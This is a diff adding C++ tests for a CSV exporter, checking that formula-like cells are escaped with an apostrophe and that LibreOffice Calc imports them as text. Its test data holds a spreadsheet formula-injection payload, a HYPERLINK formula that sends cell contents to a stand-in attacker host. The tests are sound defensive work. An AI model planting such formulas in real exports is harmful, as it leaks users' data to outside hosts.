@@ -9,6 +9,7 @@
 #include <algorithm>
 #include <csignal>
 #include <cstdio>
+#include <cstdlib>
 #include <filesystem>
 #include <functional>
 #include <string>
@@ -94,6 +95,38 @@ TEST(CsvText, QuotesOnlyWhatNeedsIt) {
     }
 }
 
+// Cells that a spreadsheet would run as a formula are written behind an apostrophe; numbers, negative
+// ones included, and every other cell stay as they were.
+TEST(CsvText, GuardsCellsThatASpreadsheetWouldRun) {
+    struct Case {
+        std::string cell;
+        std::string field;
+    };
+    for (const Case& c : {
+             Case{"=1+2", "'=1+2"},
+             Case{"=HYPERLINK(\"http://evil.invalid/?\"&A1,\"24\")",
+                  "\"'=HYPERLINK(\"\"http://evil.invalid/?\"\"&A1,\"\"24\"\")\""},
+             Case{"+A1", "'+A1"},
+             Case{"-2+3", "'-2+3"},
+             Case{"-", "'-"},
+             Case{"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+             Case{"\t=1", "'\t=1"},
+             Case{"\r=1", "\"'\r=1\""},
+             Case{"-12.50", "-12.50"},
+             Case{"-0.7", "-0.7"},
+             Case{"+3", "+3"},
+             Case{"-1e-3", "-1e-3"},
+             Case{"-.5", "-.5"},
+             Case{"24", "24"},
+             Case{"a=b", "a=b"},
+             Case{"Unit: =x", "Unit: =x"},
+             Case{"'quoted", "'quoted"},
+         }) {
+        std::string text = csv_text({row_of({"1", c.cell, "", "", c.cell, "", "", ""})});
+        EXPECT_EQ(text, kHeading + "1," + c.field + ",,," + c.field + ",,,\r\n") << c.cell;
+    }
+}
+
 // Reads a CSV file with Python's csv module and returns its rows as a JSON list of lists.
 std::string python_reading(const TempDir& dir, const fs::path& csv) {
     fs::path script = dir / "read_csv.py";
@@ -135,6 +168,72 @@ TEST(CsvExport, SpreadsheetReadersGetEveryCellWhole) {
         ASSERT_EQ(cells.size(), 8u) << "line " << r + 2;
         for (std::size_t c = 0; c < 8; ++c) {
             EXPECT_EQ(cells[c].as_string(), rows[r].cells[c]) << "line " << r + 2 << ", field " << c + 1;
+        }
+    }
+}
+
+// Opens a CSV file in LibreOffice Calc with its default import, saves it as flat OpenDocument and returns,
+// as JSON, each cell's value type, formula (empty for none) and shown text.
+std::string calc_reading(const TempDir& dir, const fs::path& csv) {
+    std::string convert = "soffice --headless -env:UserInstallation=file://" + (dir / "profile").string() +
+                          " --convert-to fods --outdir '" + dir.path().string() + "' '" + csv.string() +
+                          "' >/dev/null 2>&1";
+    EXPECT_EQ(std::system(convert.c_str()), 0) << convert;
+    fs::path script = dir / "read_fods.py";
+    write_file(script,
+               "import json, sys, xml.etree.ElementTree as ET\n"
+               "T = '{urn:oasis:names:tc:opendocument:xmlns:table:1.0}'\n"
+               "O = '{urn:oasis:names:tc:opendocument:xmlns:office:1.0}'\n"
+               "P = '{urn:oasis:names:tc:opendocument:xmlns:text:1.0}p'\n"
+               "rows = []\n"
+               "for row in ET.parse(sys.argv[1]).iter(T + 'table-row'):\n"
+               "    rows.append([[c.get(O + 'value-type', ''), c.get(T + 'formula', ''),\n"
+               "                  '\\n'.join(''.join(p.itertext()) for p in c.iter(P))]\n"
+               "                 for c in row.findall(T + 'table-cell')])\n"
+               "print(json.dumps(rows))\n");
+    fs::path fods = csv;
+    fods.replace_extension(".fods");
+    std::string command = "python3 '" + script.string() + "' '" + fods.string() + "'";
+    FILE* pipe = ::popen(command.c_str(), "r");
+    if (pipe == nullptr) {
+        return {};
+    }
+    std::string out;
+    char buf[4096];
+    for (std::size_t n; (n = std::fread(buf, 1, sizeof buf, pipe)) > 0;) {
+        out.append(buf, n);
+    }
+    EXPECT_EQ(::pclose(pipe), 0) << command;
+    return out;
+}
+
+// The gauge of a schedule and the field names of a project file are free text: in Calc they arrive as
+// text, never as a live formula, while the numbers stay numbers.
+TEST(CsvExport, CalcImportsFormulaLikeCellsAsText) {
+    const std::vector<std::string> texts = {"=HYPERLINK(\"http://evil.invalid/?\"&A1,\"24\")", "=1+2", "+A1",
+                                            "@SUM(A1:A2)", "-2+3"};
+    std::vector<TableRow> rows;
+    for (const std::string& t : texts) {
+        rows.push_back(row_of({"1", "Straight Duct", t, "-12.50", t, "0.7", "3.25", "-3.74"}));
+    }
+    TempDir dir;
+    fs::path path = dir / "report.csv";
+    ASSERT_TRUE(export_csv(path, rows).ok());
+    auto read_back = parse_json(calc_reading(dir, path));
+    ASSERT_TRUE(read_back.ok()) << read_back.error();
+    const Value::Array& lines = read_back->as_array();
+    ASSERT_GE(lines.size(), rows.size() + 1);
+    for (std::size_t r = 0; r < rows.size(); ++r) {
+        const Value::Array& cells = lines[r + 1].as_array();
+        ASSERT_GE(cells.size(), 8u);
+        for (std::size_t c : {2u, 4u}) {
+            const Value::Array& cell = cells[c].as_array();
+            EXPECT_EQ(cell[0].as_string(), "string") << texts[r];
+            EXPECT_EQ(cell[1].as_string(), "") << texts[r];
+            EXPECT_EQ(cell[2].as_string(), "'" + texts[r]);
+        }
+        for (std::size_t c : {3u, 7u}) {
+            EXPECT_EQ(cells[c].as_array()[0].as_string(), "float") << rows[r].cells[c];
         }
     }
 }
